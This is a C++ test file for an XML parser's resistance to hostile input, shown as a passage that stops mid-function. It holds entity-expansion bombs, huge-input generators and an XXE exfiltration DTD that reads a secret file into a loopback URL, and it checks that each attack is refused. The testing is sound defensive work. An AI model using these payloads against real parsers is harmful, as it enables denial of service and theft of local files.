// Hostile inputs: documents built to exhaust memory or time (entity
// expansion attacks, deep nesting, huge values and names, tags with a
// million attributes), malformed UTF-8 at every position, and every
// truncation of a document that uses most of the grammar.  Each must end
// with the expected diagnostic (or parse, where the input is legitimate)
// within generous bounds on wall time and peak live memory, through the
// memory and the push parser, and leave nothing allocated.
#include <gtest/gtest.h>
#include <ostrel/catalog.h>
#include <ostrel/http.h>
#include <ostrel/io.h>
#include <ostrel/parser.h>
#include <ostrel/runtime.h>
#include <ostrel/regexp.h>
#include <ostrel/tree.h>
#include <ostrel/valid.h>
#include <ostrel/xpath.h>

#include <arpa/inet.h>
#include <dirent.h>
#include <netinet/in.h>
#include <sys/socket.h>
#include <sys/wait.h>
#include <unistd.h>

#include <algorithm>
#include <atomic>
#include <chrono>
#include <cstdio>
#include <fstream>
#include <functional>
#include <iterator>
#include <map>
#include <set>
#include <string>
#include <thread>
#include <vector>

#include "io/http.hpp"
#include "measure.hpp"

namespace {

using ostrel::test::ErrorLog;
using ostrel::test::PeakMemory;

constexpr size_t kMB = 1024 * 1024;

// Stream: the document read through I/O callbacks, as from a file or a
// pipe, so the parser holds only its window.
enum class Feed { Memory, Push, Stream };

// The outcome of one parse.
struct Outcome {
    bool parsed = false;  // a document came back (memory) / well-formed (push)
    double seconds = 0;
    size_t peakBytes = 0;
    long long leftBytes = 0;  // live after the document was freed
};

// Parses text with the memory parser or, in chunks of `chunk` bytes, with
// the push parser; frees the result.  Errors go to `log`, memory to `mem`.
Outcome parse(const std::string &text, int options, Feed feed, PeakMemory &mem,
              size_t chunk = 64 * 1024) {
    Outcome out;
    long long before = mem.live();
    mem.resetPeak();
    auto t0 = std::chrono::steady_clock::now();
    if (feed == Feed::Stream) {
        struct Source {
            const std::string *text;
            size_t pos;
        } src{&text, 0};
        auto read = [](void *ctx, char *buf, int len) {
            auto *s = static_cast<Source *>(ctx);
            size_t n = std::min(static_cast<size_t>(len), s->text->size() - s->pos);
            std::copy_n(s->text->data() + s->pos, n, buf);
            s->pos += n;
            return static_cast<int>(n);
        };
        xmlDocPtr d = xmlReadIO(read, nullptr, &src, "hostile.xml", nullptr, options);
        out.parsed = d != nullptr;
        xmlFreeDoc(d);
    } else if (feed == Feed::Memory) {
        xmlDocPtr d = xmlReadMemory(text.data(), static_cast<int>(text.size()), "hostile.xml",
                                    nullptr, options);
        out.parsed = d != nullptr;
        xmlFreeDoc(d);
    } else {
        xmlParserCtxtPtr ctxt = xmlCreatePushParserCtxt(nullptr, nullptr, nullptr, 0, "hostile.xml");
        if (ctxt) {
            xmlCtxtUseOptions(ctxt, options);
            int rc = 0;
            for (size_t i = 0; i < text.size() && rc == 0; i += chunk) {
                size_t n = std::min(chunk, text.size() - i);
                rc = xmlParseChunk(ctxt, text.data() + i, static_cast<int>(n), 0);
            }
            if (rc == 0) rc = xmlParseChunk(ctxt, nullptr, 0, 1);
            out.parsed = rc == 0 && ctxt->wellFormed;
            xmlFreeDoc(ctxt->document);
            ctxt->document = nullptr;
            xmlFreeParserCtxt(ctxt);
        }
    }
    out.seconds = std::chrono::duration<double>(std::chrono::steady_clock::now() - t0).count();
    out.peakBytes = mem.peak() - static_cast<size_t>(before);
    xmlResetLastError();
    out.leftBytes = mem.live() - before;
    return out;
}

// --- generators --------------------------------------------------------------

std::string repeat(const std::string &s, size_t n) {
    std::string r;
    r.reserve(s.size() * n);
    for (size_t i = 0; i < n; ++i) r += s;
    return r;
}

// Ten entities, each referring ten times to the one before: 10^9 "lol"s.
std::string laughsDecls(const char *kind) {
    std::string d = std::string("<!ENTITY ") + kind + "a0 \"lol\">\n";
    for (int i = 1; i <= 9; ++i) {
        std::string ref = (kind[0] == '%' ? "%a" : "&a") + std::to_string(i - 1) + ";";
        d += std::string("<!ENTITY ") + kind + "a" + std::to_string(i) + " \"" + repeat(ref, 10) +
             "\">\n";
    }
    return d;
}

std::string laughs(bool inAttribute) {
    std::string body = inAttribute ? "<r a=\"&a9;\"/>" : "<r>&a9;</r>";
    return "<!DOCTYPE r [\n" + laughsDecls("") + "]>\n" + body;
}

// One entity of 100,000 bytes referenced 100,000 times: 10 GB expanded.
std::string quadratic(bool inAttribute) {
    std::string refs = repeat("&e;", 100000);
    std::string body = inAttribute ? "<r a=\"" + refs + "\"/>" : "<r>" + refs + "</r>";
    return "<!DOCTYPE r [<!ENTITY e \"" + std::string(100000, 'x') + "\">]>\n" + body;
}

// The parameter-entity forms live in an external subset, where references
// inside entity values are allowed; the loader below serves it.
std::string gExternalSubset;

// The subset is read as a stream (as from a file, a pipe or the network),
// a few KB at a time.
size_t gSubsetPos = 0;
int subsetRead(void *, char *buf, int len) {
    size_t n = std::min(static_cast<size_t>(len), gExternalSubset.size() - gSubsetPos);
    std::copy_n(gExternalSubset.data() + gSubsetPos, n, buf);
    gSubsetPos += n;
    return static_cast<int>(n);
}

xmlParserInputPtr subsetLoader(const char *URL, const char *, xmlParserCtxtPtr ctxt) {
    std::string url = URL ? URL : "";
    if (url.size() < 11 || url.compare(url.size() - 11, 11, "hostile.dtd") != 0) return nullptr;
    gSubsetPos = 0;
    xmlParserInputBufferPtr buf =
        xmlParserInputBufferCreateIO(subsetRead, nullptr, nullptr, XML_CHAR_ENCODING_NONE);
    return buf ? xmlNewIOInputStream(ctxt, buf, XML_CHAR_ENCODING_NONE) : nullptr;
}

const char kWithSubset[] = "<!DOCTYPE r SYSTEM \"hostile.dtd\">\n<r>&big;</r>";

std::string peLaughsSubset() { return laughsDecls("% ") + "<!ENTITY big \"%a9;\">\n"; }

std::string peQuadraticSubset() {
    return "<!ENTITY % x \"" + std::string(100000, 'x') + "\">\n<!ENTITY big \"" +
           repeat("%x;", 100000) + "\">\n";
}

std::string deep(size_t depth, bool closed) {
    std::string s = repeat("<a>", depth);
    if (closed) s += repeat("</a>", depth);
    return s;
}

std::string hugeAttribute() { return "<r a=\"" + std::string(100 * kMB, 'v') + "\"/>"; }
std::string hugeName() { return "<" + std::string(100 * kMB, 'n') + "/>"; }

std::string manyAttributes(const char *prefix) {
    std::string s = "<r";
    s.reserve(20 * 1000000);
    for (int i = 0; i < 1000000; ++i) {
        s += ' ';
        s += prefix;
        s += std::to_string(i);
        s += "=\"urn:";
        s += std::to_string(i);
        s += '"';
    }
    return s + "/>";
}

// 30 MB of blanks (spaces, tabs, line ends) at one place of a document.
std::string blankRun(const char *before, const char *after) {
    return before + repeat(" \t\r\n  \n ", 30 * kMB / 8) + after;
}

// --- the table ---------------------------------------------------------------

struct Hostile {
    const char *name;
    std::function<std::string()> document;
    std::function<std::string()> subset;  // external subset served as hostile.dtd, or empty
    int options;
    Feed feed;
    int domain, code;  // the expected diagnostic; code 0: the document parses
    double maxSeconds;
    size_t maxPeakMB;
};

void PrintTo(const Hostile &h, std::ostream *os) { *os << h.name; }

constexpr int P = XML_DOMAIN_PARSER;
constexpr int kNoEnt = XML_PARSE_SUBST_ENTITIES;
constexpr int kLoad = XML_PARSE_LOAD_DTD;

// Bounds are about ten times the figures of an ASan/UBSan debug build
// (docs/reliability.md lists them), so a slow machine does not flake.
const Hostile kHostile[] = {
    {"BillionLaughs", [] { return laughs(false); }, nullptr, 0, Feed::Memory,
     P, XML_ERR_ENTITY_LOOP, 5, 16},
    {"BillionLaughsSubstituted", [] { return laughs(false); }, nullptr, kNoEnt, Feed::Memory,
     P, XML_ERR_ENTITY_LOOP, 5, 16},
    {"BillionLaughsPush", [] { return laughs(false); }, nullptr, kNoEnt, Feed::Push,
     P, XML_ERR_ENTITY_LOOP, 5, 16},
    {"BillionLaughsInAttribute", [] { return laughs(true); }, nullptr, 0, Feed::Memory,
     P, XML_ERR_ENTITY_LOOP, 5, 16},
    {"QuadraticSubstituted", [] { return quadratic(false); }, nullptr, kNoEnt, Feed::Memory,
     P, XML_ERR_ENTITY_LOOP, 10, 64},
    {"QuadraticPush", [] { return quadratic(false); }, nullptr, kNoEnt, Feed::Push,
     P, XML_ERR_ENTITY_LOOP, 10, 64},
    {"BillionLaughsInAttributeSubstituted", [] { return laughs(true); }, nullptr, kNoEnt,
     Feed::Memory, P, XML_ERR_ENTITY_LOOP, 5, 16},
    {"QuadraticInAttribute", [] { return quadratic(true); }, nullptr, kNoEnt, Feed::Memory,
     P, XML_ERR_ENTITY_LOOP, 5, 128},
    {"QuadraticInAttributeAsReferences", [] { return quadratic(true); }, nullptr, 0,
     Feed::Memory, 0, 0, 20, 256},
    // Without substitution the references stay references: a small tree.
    {"QuadraticAsReferences", [] { return quadratic(false); }, nullptr, 0, Feed::Memory,
     0, 0, 20, 256},
    {"ParameterLaughs", [] { return std::string(kWithSubset); }, peLaughsSubset, kLoad,
     Feed::Memory, P, XML_ERR_ENTITY_LOOP, 5, 16},
    {"ParameterLaughsPush", [] { return std::string(kWithSubset); }, peLaughsSubset, kLoad,
     Feed::Push, P, XML_ERR_ENTITY_LOOP, 5, 16},
    {"ParameterQuadratic", [] { return std::string(kWithSubset); }, peQuadraticSubset, kLoad,
     Feed::Memory, P, XML_ERR_ENTITY_LOOP, 10, 64},
    {"ParameterQuadraticPush", [] { return std::string(kWithSubset); }, peQuadraticSubset, kLoad,
     Feed::Push, P, XML_ERR_ENTITY_LOOP, 10, 64},
    {"MillionDeep", [] { return deep(1000000, false); }, nullptr, 0, Feed::Memory,
     P, XML_ERR_INTERNAL_ERROR, 5, 64},
    {"MillionDeepPush", [] { return deep(1000000, false); }, nullptr, 0, Feed::Push,
     P, XML_ERR_INTERNAL_ERROR, 5, 64},
    // With the huge option the nesting is legal: building and freeing a
    // million-deep tree must not recurse.
    {"MillionDeepHuge", [] { return deep(1000000, true); }, nullptr, XML_PARSE_HUGE,
     Feed::Memory, 0, 0, 60, 2048},
    {"HugeAttributeValue", hugeAttribute, nullptr, 0, Feed::Memory,
     P, XML_ERR_ATTRIBUTE_NOT_FINISHED, 40, 512},
    // The push parser waits for the tag's '>' and refuses the pending
    // input once it passes 10 MB.
    {"HugeAttributeValuePush", hugeAttribute, nullptr, 0, Feed::Push,
     P, XML_ERR_INTERNAL_ERROR, 20, 512},
    {"HugeName", hugeName, nullptr, 0, Feed::Memory, P, XML_ERR_NAME_TOO_LONG, 20, 512},
    {"HugeNamePush", hugeName, nullptr, 0, Feed::Push, P, XML_ERR_INTERNAL_ERROR, 20, 512},
    // A start tag longer than the 10 MB look-up limit needs the huge
    // option; with it, a million attributes or declarations on one tag
    // cost linear time (duplicates are found by hashing).
    {"MillionAttributes", [] { return manyAttributes("a"); }, nullptr, XML_PARSE_HUGE,
     Feed::Memory, 0, 0, 60, 2048},
    {"MillionAttributesLimited", [] { return manyAttributes("a"); }, nullptr, 0, Feed::Memory,
     P, XML_ERR_INTERNAL_ERROR, 20, 512},
    {"MillionNamespaces", [] { return manyAttributes("xmlns:p"); }, nullptr, XML_PARSE_HUGE,
     Feed::Memory, 0, 0, 80, 2048},
    // Runs of blanks stop at the look-up limit wherever they stand and
    // however the document arrives; read from a stream, the window does
    // not grow with the run.
    {"BlankRunProlog", [] { return blankRun("<?xml version='1.0'?>", "<r/>"); }, nullptr, 0,
     Feed::Stream, P, XML_ERR_INTERNAL_ERROR, 20, 16},
    {"BlankRunPrologMemory", [] { return blankRun("<?xml version='1.0'?>", "<r/>"); }, nullptr, 0,
     Feed::Memory, P, XML_ERR_INTERNAL_ERROR, 20, 128},
    {"BlankRunPrologPush", [] { return blankRun("<?xml version='1.0'?>", "<r/>"); }, nullptr, 0,
     Feed::Push, P, XML_ERR_INTERNAL_ERROR, 20, 128},
    {"BlankRunInTag", [] { return blankRun("<r a='1'", "/>"); }, nullptr, 0, Feed::Stream,
     P, XML_ERR_INTERNAL_ERROR, 20, 64},
    {"BlankRunInSubset", [] { return blankRun("<!DOCTYPE r [", "]><r/>"); }, nullptr, 0,
     Feed::Stream, P, XML_ERR_INTERNAL_ERROR, 20, 16},
    {"BlankRunAfterRoot", [] { return blankRun("<r/>", ""); }, nullptr, 0, Feed::Stream,
     P, XML_ERR_INTERNAL_ERROR, 20, 16},
    {"BlankRunInExternalSubset", [] { return std::string(kWithSubset); },
     [] { return "<!ENTITY big 'x'>" + blankRun("", "<!ENTITY other 'y'>"); }, kLoad, Feed::Memory,
     P, XML_ERR_INTERNAL_ERROR, 20, 64},
    // With the huge option the run is legal, and the window stays small.
    {"BlankRunPrologHuge", [] { return blankRun("<?xml version='1.0'?>", "<r/>"); }, nullptr,
     XML_PARSE_HUGE, Feed::Stream, 0, 0, 20, 16},
};

class HostileTable : public ::testing::TestWithParam<Hostile> {
protected:
    static void SetUpTestSuite() { xmlInitParser(); }
};

TEST_P(HostileTable, EndsAsExpectedWithinBounds) {
    const Hostile &h = GetParam();
    std::string doc = h.document();
    gExternalSubset = h.subset ? h.subset() : "";
    xmlExternalEntityLoader old = xmlGetExternalEntityLoader();
    if (h.subset) xmlSetExternalEntityLoader(subsetLoader);
    Outcome out;
    std::string errors;
    bool raised;
    {
        PeakMemory mem;
        ErrorLog log;
        out = parse(doc, h.options, h.feed, mem);
        errors = log.summary();
        raised = h.code ? log.has(h.domain, h.code) : log.total == 0;
    }
    xmlSetExternalEntityLoader(old);
    std::printf("[ measure  ] %-26s %8.3f s %9.1f MB peak\n", h.name, out.seconds,
                static_cast<double>(out.peakBytes) / kMB);
    std::fflush(stdout);
    EXPECT_EQ(out.parsed, h.code == 0) << errors;
    EXPECT_TRUE(raised) << errors;
    EXPECT_LT(out.seconds, h.maxSeconds);
    EXPECT_LT(out.peakBytes, h.maxPeakMB * kMB);
    EXPECT_EQ(out.leftBytes, 0);
}

INSTANTIATE_TEST_SUITE_P(Reliability, HostileTable, ::testing::ValuesIn(kHostile),
                         [](const auto &info) { return std::string(info.param.name); });

// --- options that widen what the parser accepts ------------------------------
//
// The huge option raises the bounds of the amplification checks but never
// lifts them; attribute defaults copied into every start tag count with the
// substituted text.

// An attribute-list default of `size` bytes (built from an entity when
// `viaEntity`) on each of `tags` empty elements.
std::string defaulted(const char *attr, size_t size, size_t tags, bool viaEntity) {
    std::string decl = viaEntity ? "<!ENTITY b \"" + std::string(size / 10, 'x') + "\">" : "";
    std::string value = viaEntity ? repeat("&b;", 10) : std::string(size, 'x');
    return "<!DOCTYPE r [" + decl + "<!ATTLIST e " + attr + " CDATA \"" + value + "\">]>\n<r>" +
           repeat("<e/>", tags) + "</r>";
}

constexpr int kHuge = XML_PARSE_HUGE;
constexpr int kDefaults = XML_PARSE_DEFAULT_ATTRS;

const Hostile kHostileOptions[] = {
    {"BillionLaughsHuge", [] { return laughs(false); }, nullptr, kNoEnt | kHuge, Feed::Memory,
     P, XML_ERR_ENTITY_LOOP, 5, 64},
    {"BillionLaughsHugePush", [] { return laughs(false); }, nullptr, kNoEnt | kHuge, Feed::Push,
     P, XML_ERR_ENTITY_LOOP, 5, 64},
    {"BillionLaughsInAttributeHuge", [] { return laughs(true); }, nullptr, kNoEnt | kHuge,
     Feed::Memory, P, XML_ERR_ENTITY_LOOP, 5, 64},
    // Each declaration expands the one before in full: the huge bounds let
    // one grow to a few hundred megabytes before the factor stops it.
    {"ParameterLaughsHuge", [] { return std::string(kWithSubset); }, peLaughsSubset,
     kLoad | kHuge, Feed::Memory, P, XML_ERR_ENTITY_LOOP, 5, 512},
    // 120 KB of tags, each given 10 KB: 300 MB of attribute text unchecked.
    {"DefaultedAttributes", [] { return defaulted("a", 10000, 30000, false); }, nullptr, kDefaults,
     Feed::Memory, P, XML_ERR_ENTITY_LOOP, 5, 64},
    {"DefaultedAttributesPush", [] { return defaulted("a", 10000, 30000, false); }, nullptr,
     kDefaults, Feed::Push, P, XML_ERR_ENTITY_LOOP, 5, 64},
    {"DefaultedAttributesFromEntities", [] { return defaulted("a", 10000, 30000, true); }, nullptr,
     kDefaults | kNoEnt, Feed::Memory, P, XML_ERR_ENTITY_LOOP, 5, 64},
    {"DefaultedNamespaces", [] { return defaulted("xmlns:p", 10000, 30000, false); }, nullptr,
     kDefaults, Feed::Memory, P, XML_ERR_ENTITY_LOOP, 5, 64},
    // Without the option the tree keeps no defaults: nothing is copied.
    {"DefaultedAttributesNotKept", [] { return defaulted("a", 10000, 30000, false); }, nullptr, 0,
     Feed::Memory, 0, 0, 10, 64},
};

INSTANTIATE_TEST_SUITE_P(Options, HostileTable, ::testing::ValuesIn(kHostileOptions),
                         [](const auto &info) { return std::string(info.param.name); });

// --- resources a document names ---------------------------------------------

// The loader below serves these names from memory and records every name
// the parser asks for.
std::map<std::string, std::string> gServed;
std::vector<std::string> gAsked;

xmlParserInputPtr recordingLoader(const char *URL, const char *, xmlParserCtxtPtr ctxt) {
    std::string url = URL ? URL : "";
    gAsked.push_back(url);
    for (const auto &[name, text] : gServed)
        if (url.size() >= name.size() && url.compare(url.size() - name.size(), name.size(), name) == 0)
            return xmlNewStringInputStream(ctxt, reinterpret_cast<const xmlChar *>(text.c_str()));
    return nullptr;
}

// A DTD reads a local file through a parameter entity and builds its text
// into a URL: the URL is never asked for, and the message quotes only a
// short escaped prefix of it, whether the network is allowed or not.
TEST(HostileResources, IdentifierBuiltFromAFileIsNotFetched) {
    xmlInitParser();
    const std::string doc = "<!DOCTYPE r SYSTEM \"evil.dtd\"><r/>";
    xmlExternalEntityLoader old = xmlGetExternalEntityLoader();
    xmlSetExternalEntityLoader(recordingLoader);
    // A secret that makes a valid URL, and one that does not (its blanks
    // make the identifier an invalid URI, reported as such).
    for (const char *secret : {"token-0123456789-abcdefghijklmnopqrstuvwxyz-daemon",
                               "root:x:0:0:root:/root:/bin/bash\ndaemon:x:1:1:daemon"})
    for (int options : {int(XML_PARSE_LOAD_DTD), int(XML_PARSE_LOAD_DTD | XML_PARSE_NO_NETWORK)}) {
        gServed = {{"secret.txt", secret},
                   {"evil.dtd",
                    "<!ENTITY % file SYSTEM \"secret.txt\">\n"
                    "<!ENTITY % eval \"<!ENTITY &#x25; exfil SYSTEM 'http://127.0.0.1:9/?x=%file;'>\">\n"
                    "%eval;\n%exfil;\n"}};
        gAsked.clear();
        std::vector<std::string> messages;
        xmlSetStructuredErrorFunc(&messages, [](void *sink, xmlErrorPtr e) {
            auto *all = static_cast<std::vector<std::string> *>(sink);
            all->push_back(std::to_string(e->code) + " " + (e->message ? e->message : ""));
        });
        xmlFreeDoc(xmlReadMemory(doc.data(), int(doc.size()), "http://example.org/doc.xml", nullptr,
                                 options));
        xmlSetStructuredErrorFunc(nullptr, nullptr);
        xmlResetLastError();
        for (const std::string &url : gAsked) EXPECT_EQ(url.find("http://127.0.0.1"), std::string::npos) << url;
        EXPECT_NE(std::find_if(gAsked.begin(), gAsked.end(),
                               [](const std::string &u) { return u.find("secret.txt") != std::string::npos; }),
                  gAsked.end());
        bool refused = false;
        for (const std::string &m : messages) {
            refused = refused || m.rfind("1543 ", 0) == 0 || m.rfind("91 ", 0) == 0;
            EXPECT_EQ(m.find("daemon"), std::string::npos) << m;
            EXPECT_LT(m.size(), 200u) << m;
        }
        EXPECT_TRUE(refused) << secret;
    }
    // A DTD that names a URL itself is read as before.
    gAsked.clear();
    gServed = {{"plain.dtd", "<!ENTITY % ext SYSTEM 'http://127.0.0.1:9/ext.ent'>\n%ext;\n"}};
    const std::string plain = "<!DOCTYPE r SYSTEM \"plain.dtd\"><r/>";
    xmlFreeDoc(xmlReadMemory(plain.data(), int(plain.size()), "doc.xml", nullptr, XML_PARSE_LOAD_DTD));
    xmlResetLastError();
    EXPECT_NE(std::find(gAsked.begin(), gAsked.end(), "http://127.0.0.1:9/ext.ent"), gAsked.end());
    xmlSetExternalEntityLoader(old);
}

// A device that never ends, named as an entity or a DTD, is refused with
// the loader's error instead of being read (as nothing, or for ever).
TEST(HostileResources, DevicesAreNotRead) {
    xmlInitParser();
    for (const char *device : {"/dev/zero", "/dev/urandom"}) {
        for (bool asDtd : {false, true}) {
            std::string doc = asDtd ? std::string("<!DOCTYPE r SYSTEM \"") + device + "\"><r/>"
                                    : std::string("<!DOCTYPE r [<!ENTITY e SYSTEM \"") + device +
                                          "\">]><r>&e;</r>";
            PeakMemory mem;
            ErrorLog log;
            Outcome out = parse(doc, asDtd ? XML_PARSE_LOAD_DTD : XML_PARSE_SUBST_ENTITIES, Feed::Memory, mem);
            SCOPED_TRACE(std::string(device) + (asDtd ? " as DTD" : " as entity"));
            EXPECT_TRUE(log.has(XML_DOMAIN_IO, 1549)) << log.summary();
            EXPECT_LT(out.seconds, 2);
            EXPECT_LT(out.peakBytes, 16 * kMB);
            EXPECT_EQ(out.leftBytes, 0);
        }
    }
}

// Input that ends inside a character: the last byte of UTF-16 alone, or a
// high surrogate without its low half, is the encoding error.
TEST(HostileEncoding, InputEndingInsideACharacterIsRejected) {
    xmlInitParser();
    std::string doc = "\xFF\xFE";
    for (char c : std::string("<r>ab</r>")) {
        doc += c;
        doc += '\0';
    }
    for (Feed feed : {Feed::Memory, Feed::Push})
    for (const std::string &tail : {std::string(), std::string("x"), std::string("\x3D\xD8", 2)}) {
        PeakMemory mem;
        ErrorLog log;
        Outcome out = parse(doc + tail, 0, feed, mem, 5);
        EXPECT_EQ(out.parsed, tail.empty()) << log.summary();
        if (!tail.empty()) {
            EXPECT_TRUE(log.has(XML_DOMAIN_PARSER, XML_ERR_INVALID_ENCODING)) << log.summary();
        }
    }
}

// --- HTTP servers that never finish --------------------------------------------

// A server on the loopback address, in this process: accepts connections
// and runs `talk` on each until it returns or the client goes away.
class LocalServer {
public:
    explicit LocalServer(std::function<void(int)> talk) : talk_(std::move(talk)) {
        fd_ = socket(AF_INET, SOCK_STREAM, 0);
        sockaddr_in a{};
        a.sin_family = AF_INET;
        a.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
        socklen_t len = sizeof a;
        if (fd_ < 0 || bind(fd_, reinterpret_cast<sockaddr *>(&a), sizeof a) != 0 ||
            listen(fd_, 4) != 0 || getsockname(fd_, reinterpret_cast<sockaddr *>(&a), &len) != 0)
            return;
        port_ = ntohs(a.sin_port);
        thread_ = std::thread([this] {
            for (;;) {
                int c = accept(fd_, nullptr, nullptr);
                if (c < 0) return;
                if (stop_) {
                    close(c);
                    return;
                }
                talk_(c);
                close(c);
            }
        });
    }
    ~LocalServer() {
        stop_ = true;
        if (port_) {
            // Wake the accept with one last connection.
            int s = socket(AF_INET, SOCK_STREAM, 0);
            sockaddr_in a{};
            a.sin_family = AF_INET;
            a.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
            a.sin_port = htons(static_cast<uint16_t>(port_));
            connect(s, reinterpret_cast<sockaddr *>(&a), sizeof a);
            close(s);
        }
        if (thread_.joinable()) thread_.join();
        if (fd_ >= 0) close(fd_);
    }
    std::string url() const { return "http://127.0.0.1:" + std::to_string(port_) + "/doc.xml"; }
    bool up() const { return port_ != 0; }

    // Sends all of s; false once the client has gone.
    static bool say(int c, const std::string &s) {
        return send(c, s.data(), s.size(), MSG_NOSIGNAL) == static_cast<ssize_t>(s.size());
    }
    static void readRequest(int c) {
        char buf[4096];
        std::string req;
        while (req.find("\r\n\r\n") == std::string::npos) {
            ssize_t n = recv(c, buf, sizeof buf, 0);
            if (n <= 0) return;
            req.append(buf, static_cast<size_t>(n));
        }
    }

private:
    std::function<void(int)> talk_;
    int fd_ = -1, port_ = 0;
    std::atomic<bool> stop_{false};
    std::thread thread_;
};

struct HttpHostile {
    const char *name;
    std::function<void(int)> talk;
    const char *report;  // the text of the failure report (its extra string)
    int code;            // its code in the HTTP domain, from errno
    // Peak memory allowed.  A body sent as fast as it is read builds a tree
    // for as long as the deadline lets it, so its peak follows the build's
    // speed (about 80 MB with the sanitizers, 350 MB without).
    size_t peakMB = 256;
};

void PrintTo(const HttpHostile &h, std::ostream *os) { *os << h.name; }

const std::string kHead = "HTTP/1.0 200 OK\r\nContent-Type: text/xml\r\n";

// Sends `piece` until the client goes, with `pause` between sends.
void endless(int c, const std::string &first, const std::string &piece,
             std::chrono::milliseconds pause) {
    LocalServer::readRequest(c);
    if (!LocalServer::say(c, first)) return;
    while (LocalServer::say(c, piece))
        if (pause.count()) std::this_thread::sleep_for(pause);
}

const HttpHostile kHttpHostile[] = {
    {"EndlessHeaderLines",
     [](int c) { endless(c, kHead, "X-Filler: " + std::string(50, 'f') + "\r\n", {}); },
     "header section too large", 1520},
    {"EndlessHeaderLine", [](int c) { endless(c, kHead + "X-Filler: ", std::string(4096, 'f'), {}); },
     "header section too large", 1520},
    // A body trickled a byte at a time, each byte within the wait limit.
    {"TrickledBody",
     [](int c) { endless(c, kHead + "\r\n<r>", "a", std::chrono::milliseconds(20)); },
     "fetch deadline exceeded", 1541},
    // A body sent as fast as the client reads: only the deadline ends it.
    {"EndlessBody",
     [](int c) { endless(c, kHead + "\r\n<r>", repeat("<a/>", 1000), {}); },
     "fetch deadline exceeded", 1541, 4096},
};

class HttpHostileTable : public ::testing::TestWithParam<HttpHostile> {};

// Each ends with its report within about the deadline (set to 500 ms here;
// 5 minutes by default), in bounded memory, leaving nothing allocated.
TEST_P(HttpHostileTable, FetchEndsWithinItsDeadline) {
    const HttpHostile &h = GetParam();
    xmlInitParser();
    LocalServer server(h.talk);
    ASSERT_TRUE(server.up());
    ostrel::detail::httpSetFetchDeadlineMs(500);
    std::string url = server.url();
    // The default catalogs (and those they chain to) load on first use:
    // load them before measuring.
    xmlInitializeCatalog();
    xmlFree(xmlCatalogResolve(nullptr, reinterpret_cast<const xmlChar *>(url.c_str())));
    xmlFree(xmlCatalogResolveURI(reinterpret_cast<const xmlChar *>(url.c_str())));
    Outcome out;
    std::string errors;
    bool raised;
    {
        PeakMemory mem;
        ErrorLog log;
        long long before = mem.live();
        mem.resetPeak();
        auto t0 = std::chrono::steady_clock::now();
        xmlDocPtr d = xmlReadFile(url.c_str(), nullptr, 0);
        out.seconds = std::chrono::duration<double>(std::chrono::steady_clock::now() - t0).count();
        out.parsed = d != nullptr;
        xmlFreeDoc(d);
        out.peakBytes = mem.peak() - static_cast<size_t>(before);
        errors = log.summary();
        raised = log.has(XML_DOMAIN_HTTP, h.code);
        xmlResetLastError();
        out.leftBytes = mem.live() - before;
    }
    ostrel::detail::httpSetFetchDeadlineMs(0);
    std::printf("[ measure  ] %-26s %8.3f s %9.1f MB peak\n", h.name, out.seconds,
                static_cast<double>(out.peakBytes) / kMB);
    EXPECT_FALSE(out.parsed);
    EXPECT_TRUE(raised) << errors;
    EXPECT_LT(out.seconds, 3);
    EXPECT_LT(out.peakBytes, h.peakMB * kMB);
    EXPECT_EQ(out.leftBytes, 0);
}

INSTANTIATE_TEST_SUITE_P(Reliability, HttpHostileTable, ::testing::ValuesIn(kHttpHostile),
                         [](const auto &info) { return std::string(info.param.name); });

// --- namespaces in scope ---------------------------------------------------------

// A root declaring `prefixes` prefixes and `elements` children named with
// the earliest ones (the deepest on the namespace stack), each with a
// prefixed attribute.
std::string manyPrefixesInScope(int prefixes, int elements) {
    std::string s = "<r";
    s.reserve(static_cast<size_t>(prefixes) * 24 + static_cast<size_t>(elements) * 24);
    for (int i = 0; i < prefixes; ++i) s += " xmlns:p" + std::to_string(i) + "=\"urn:" + std::to_string(i) + '"';
    s += '>';
    for (int i = 0; i < elements; ++i) {
        std::string n = std::to_string(i % 50);
        s += "<p" + n + ":e p" + n + ":a='v'/>";
    }
    return s + "</r>";
}

const Hostile kHostileNamespaces[] = {
    // Resolved through the stack's index: linear in the document, where a
    // scan of the stack per name costs prefixes x elements.
    {"PrefixesInScope", [] { return manyPrefixesInScope(100000, 20000); }, nullptr, 0,
     Feed::Memory, 0, 0, 10, 512},
    {"PrefixesInScopePush", [] { return manyPrefixesInScope(100000, 20000); }, nullptr, 0,
     Feed::Push, 0, 0, 10, 512},
};

INSTANTIATE_TEST_SUITE_P(Namespaces, HostileTable, ::testing::ValuesIn(kHostileNamespaces),
                         [](const auto &info) { return std::string(info.param.name); });

// Every element resolves to the declaration it names, and the XPath
// namespace axis lists one node per prefix in scope, in linear time.
TEST(HostileNamespaces, ResolvedOnceEachAndListedLinearly) {
    xmlInitParser();
    std::string text = manyPrefixesInScope(100000, 200);
    xmlDocPtr d = xmlReadMemory(text.data(), int(text.size()), nullptr, nullptr, 0);
    ASSERT_NE(d, nullptr);
    xmlNodePtr root = xmlDocGetRootElement(d);
    int checked = 0;
    for (xmlNodePtr e = root->children; e; e = e->next, ++checked) {
        ASSERT_NE(e->ns, nullptr);
        std::string uri = "urn:" + std::to_string(checked % 50);
        EXPECT_STREQ(reinterpret_cast<const char *>(e->ns->href), uri.c_str());
        ASSERT_NE(e->properties, nullptr);
        EXPECT_EQ(e->properties->ns, e->ns);
    }
    EXPECT_EQ(checked, 200);
    xmlXPathContextPtr ctxt = xmlXPathNewContext(d);
    auto t0 = std::chrono::steady_clock::now();
    xmlXPathObjectPtr res = xmlXPathEvalExpression(
        reinterpret_cast<const xmlChar *>("count(/*/*[1]/namespace::*)"), ctxt);
    double seconds = std::chrono::duration<double>(std::chrono::steady_clock::now() - t0).count();
    ASSERT_NE(res, nullptr);
    EXPECT_EQ(res->numberValue, 100001);  // and the xml namespace
    EXPECT_LT(seconds, 5);
    xmlXPathFreeObject(res);
    xmlXPathFreeContext(ctxt);
    xmlFreeDoc(d);
}

// --- inputs the fuzzers found slow ------------------------------------------------

#ifdef OSTREL_FUZZ_SLOW_DIR
extern "C" int LLVMFuzzerTestOneInput(const uint8_t *data, size_t size);

// Each input of fuzz/slow/regexp runs through the regexp harness in a
// child process (the harness installs its own allocation hooks for good)
// and must finish cleanly and quickly: matching and pushing are linear in
// the input, and every run stays within its work budget.
TEST(HostileRegexp, SlowFuzzerInputsRunFast) {
    std::string dir = std::string(OSTREL_FUZZ_SLOW_DIR) + "/regexp";
    DIR *d = opendir(dir.c_str());
    if (!d) GTEST_SKIP() << "no " << dir;
    std::vector<std::string> files;
